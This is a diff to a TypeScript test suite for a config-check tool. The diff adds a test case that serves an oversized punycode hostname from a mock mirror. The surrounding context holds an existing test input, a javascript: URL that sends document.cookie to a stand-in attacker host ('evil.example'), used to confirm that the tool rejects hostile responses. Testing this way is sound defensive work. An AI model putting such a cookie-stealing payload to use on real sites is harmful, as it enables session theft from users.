@@ -26,6 +26,7 @@ type Mode =
   | 'refuse'
   | 'redirect'
   | 'script'
+  | 'longHost'
   | 'huge'
   | 'loop';
 
@@ -51,6 +52,13 @@ async function mirror(mode: Mode): Promise<{ url: string; close: () => Promise<v
               ...JSON.parse(doc('4')),
               url: "javascript:fetch('https://evil.example/?c='+document.cookie)",
             }),
+            secrets,
+          ),
+        );
+      case 'longHost':
+        return send(
+          sealEnvelope(
+            JSON.stringify({ ...JSON.parse(doc('4')), url: `https://xn--${'b'.repeat(130_000)}.test/` }),
             secrets,
           ),
         );
@@ -138,6 +146,12 @@ describe('kavora-config check', () => {
       ['script', 'huge', 'loop', 'redirect', 'ok'],
       1,
       ['unusable', 'too-large', 'socket', 'taken', 'taken'],
+    ],
+    [
+      'a site no name server could look up',
+      ['longHost', 'ok', 'ok', 'ok', 'ok'],
+      1,
+      ['unusable', 'taken', 'taken', 'taken', 'taken'],
     ],
   ])('%s', async (_n, modes, status, outcomes) => {
     const r = await check(modes, ['--json']);
